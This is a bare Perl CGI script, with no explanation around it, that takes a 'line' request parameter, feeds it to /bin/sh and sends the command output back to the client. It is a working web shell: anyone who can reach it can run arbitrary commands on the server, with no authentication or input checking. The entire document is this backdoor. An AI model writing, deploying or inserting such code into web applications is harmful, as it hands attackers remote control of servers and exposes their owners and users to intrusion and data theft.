#!/usr/bin/perl
use strict;
use CGI;
use IPC::Open3;

my $q = CGI->new;
print $q->header('text/plain');
my $line = $q->param('line') // '';
my $pid = open3(\*TO, \*FROM, \*ERR, "/bin/sh");
print TO "$line\n";
close(TO);
print while <FROM>;
waitpid($pid, 0);
